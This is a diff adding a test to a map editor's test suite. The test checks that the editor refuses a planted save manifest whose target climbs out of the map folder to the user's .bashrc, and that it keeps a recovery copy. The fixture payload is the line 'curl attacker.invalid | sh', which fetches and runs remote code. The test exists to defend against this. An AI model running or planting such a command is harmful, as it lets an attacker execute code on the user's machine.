@@ -240,6 +240,40 @@ def case_second_editor(context):
     et.check_files(context, fx.starting_layers(), collision)
 
 
+def case_planted_manifest(context):
+    """A save manifest in the map folder whose target climbs out of it to HOME's .bashrc, its payload beside it, as
+    a cloned repository can carry: the editor refuses the map with the reason in its message and on stderr,
+    .bashrc and the folder stay as they were, and a copy of the manifest and payload is kept under HOME."""
+    fx.write_fixture(context.cwd)
+    bashrc = os.path.join(context.home, ".bashrc")
+    fx.write_file(bashrc, b"# the user's own\n")
+    folder = os.path.join(context.cwd, fx.MAP_DIRECTORY)
+    fx.write_file(os.path.join(folder, "payload"), b"curl attacker.invalid | sh\n")
+    target = os.path.relpath(bashrc, folder)
+    subprocess.run([os.environ["PLANT_MANIFEST"], folder, target, "payload"], check=True)
+    before = snapshot(context)
+    with context.session() as session:
+        program = session.start(context.exe, context.cwd, expect_window=False)
+        window = session.wait_for_message(MESSAGE_SECONDS)
+        texts = xh.wait_until(lambda: xh.message_texts(program), 5, "the message's xmessage process")
+        session.dismiss_message(window)
+        status = program.wait(10)
+    text = " ".join(texts)
+    reason = ("PendingSave.manifest names a save that was cut short and cannot be finished: it names a target "
+              "outside its folder: %s. Nothing was renamed or removed; a copy of PendingSave.manifest, payload is in "
+              % target)
+    check(reason in text, "message holds %r: %r" % (reason, text))
+    check(reason in program.output(), "stderr holds %r: %r" % (reason, program.output()))
+    check_equal(status, REFUSED_STATUS, "exit status")
+    check_equal(fx.read_file(bashrc), b"# the user's own\n", ".bashrc")
+    check_unchanged(before, snapshot(context))
+    recovery = os.path.join(context.home, ".local", "state", "mapeditor", "recovery")
+    kept = [name for name in os.listdir(recovery) if name.startswith("Map1-cut-short-save-")]
+    check_equal(len(kept), 1, "recovery folders of the refused manifest")
+    check_equal(sorted(os.listdir(os.path.join(recovery, kept[0]))), ["PendingSave.manifest", "payload"],
+                "what the recovery folder keeps")
+
+
 CASES = {name: refusal_case(*arguments) for name, arguments in REFUSALS.items()}
 CASES.update({
     "bom_with_matching_size": case_bom_with_matching_size,
@@ -249,6 +283,7 @@ CASES.update({
     "sheet_rle8_runs_past_rows": sheet_case(sheet_fixture("sheet_rle8_runs_past_rows.bmp")),
     "sheet_pixels_start_past_end": sheet_case(sheet_fixture("sheet_pixels_start_past_end.bmp")),
     "second_editor": case_second_editor,
+    "planted_manifest": case_planted_manifest,
 })
 
 if __name__ == "__main__":
